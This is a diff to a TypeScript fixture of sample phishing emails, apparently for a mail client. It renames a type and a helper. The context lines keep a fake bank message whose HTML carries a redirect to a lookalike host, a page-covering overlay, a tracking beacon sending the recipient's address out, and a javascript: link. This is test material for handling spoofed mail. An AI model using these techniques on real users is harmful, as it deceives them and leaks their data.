@@ -1,11 +1,11 @@
-import type { Letter } from './letter.ts'
+import type { SampleMessage } from './letter.ts'
 import { jonas, mira } from './people.ts'
 
 /** What a domain's owner says about mail that only pretends to come from there. */
-const failed = (claimed: string, real: string) =>
+const failedAuthentication = (claimed: string, real: string) =>
   `dkim=none; spf=fail smtp.mailfrom=bounce@${real}; dmarc=fail (policy=none) header.from=${claimed}`
 
-export const junk: Letter[] = [
+export const junk: SampleMessage[] = [
   {
     id: 'locked-account',
     from: { name: 'Meadow Savings Bank', address: 'security@meadowbank.example.com' },
@@ -14,7 +14,7 @@ export const junk: Letter[] = [
     subject: 'URGENT: Your account will be closed in 24 hours!!',
     when: '11h',
     unread: true,
-    authentication: failed('meadowbank.example.com', 'quick-help.example.net'),
+    authentication: failedAuthentication('meadowbank.example.com', 'quick-help.example.net'),
     text: 'Dear costumer, your account has been locked. Open https://www.meadowbank.example.com/unlock now.',
     html: `<html><head><base href="http://quick-help.example.net/"><meta http-equiv="refresh" content="3;url=http://quick-help.example.net/go">
 <style>body{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff url(http://quick-help.example.net/seen.png?u=mira@tavro.test)}</style></head>
@@ -50,7 +50,7 @@ or <a href="javascript:alert(1)">click here</a></p>
     when: '1d 02:40',
     unread: true,
     folder: 'Junk Mail',
-    authentication: failed('swiftpaw.example.com', 'cheap-sender.example.net'),
+    authentication: failedAuthentication('swiftpaw.example.com', 'cheap-sender.example.net'),
     text: 'Your parcel could not be delivered. Pay the fee of 1,99 € here: http://cheap-sender.example.net/pay',
   },
   {
